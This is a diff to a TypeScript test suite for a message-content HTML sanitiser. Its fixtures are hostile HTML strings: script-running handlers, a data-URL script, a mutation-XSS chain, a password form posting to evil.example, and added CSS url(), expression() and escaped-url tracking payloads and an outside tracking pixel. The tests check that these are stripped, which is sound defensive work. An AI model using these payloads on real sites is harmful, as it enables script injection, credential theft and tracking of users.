@@ -18,8 +18,12 @@ const HOSTILE = [
   '<iframe srcdoc="<script>parent.__pwned=6</script>"></iframe>',
   '<form action="https://evil.example"><input name="pwd"><button>提交</button></form>',
   '<div style="color:#f00" onmouseover="window.__pwned=7">红字</div>',
+  '<p class="styled" style="background:url(https://evil.example/track.png)">追踪</p>',
+  '<p class="styled" style="width:expression(window.__pwned=9)">表达式</p>',
+  '<p class="styled" style="background:u\\72l(https://evil.example/t.png)">转义</p>',
   '<ul><li>第一条</li><li>第二条</li></ul>',
   '<img src="/media/files/banners/b1.svg" alt="banner">',
+  '<img class="outside" src="https://evil.example/pixel.png" alt="像素">',
   '<a href="data:text/html,<script>alert(1)</script>">数据</a>',
   '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=8">',
 ].join('')
@@ -36,6 +40,8 @@ interface Report {
   text: string
   imgSrc: string | null
   style: string | null
+  fetchingStyles: Array<string | null>
+  outsideSrc: string | null | undefined
 }
 
 async function renderClean(html: string): Promise<Report> {
@@ -56,6 +62,8 @@ async function renderClean(html: string): Promise<Report> {
       text: box.textContent ?? '',
       imgSrc: box.querySelector('img[alt="banner"]')?.getAttribute('src') ?? null,
       style: box.querySelector('div')?.getAttribute('style') ?? null,
+      outsideSrc: box.querySelector('img.outside')?.getAttribute('src'),
+      fetchingStyles: Array.from(box.querySelectorAll('p.styled')).map((p) => p.getAttribute('style')),
     }
   }, clean)
 }
@@ -84,6 +92,13 @@ describe('message content sanitiser', () => {
     const report = await renderClean(HOSTILE)
     expect(report.hrefs).toEqual([null, null, 'https://quelto.example/rules', null])
     expect(report.rels.every((r) => r === 'noopener noreferrer')).toBe(true)
+  })
+
+  it('drops an inline style and a picture that would fetch from outside or run, and keeps a plain one', async () => {
+    const report = await renderClean(HOSTILE)
+    expect(report.fetchingStyles).toEqual([null, null, null])
+    expect(report.outsideSrc).toBeNull()
+    expect(report.style).toBe('color:#f00')
   })
 
   it('keeps the text and the formatting', async () => {
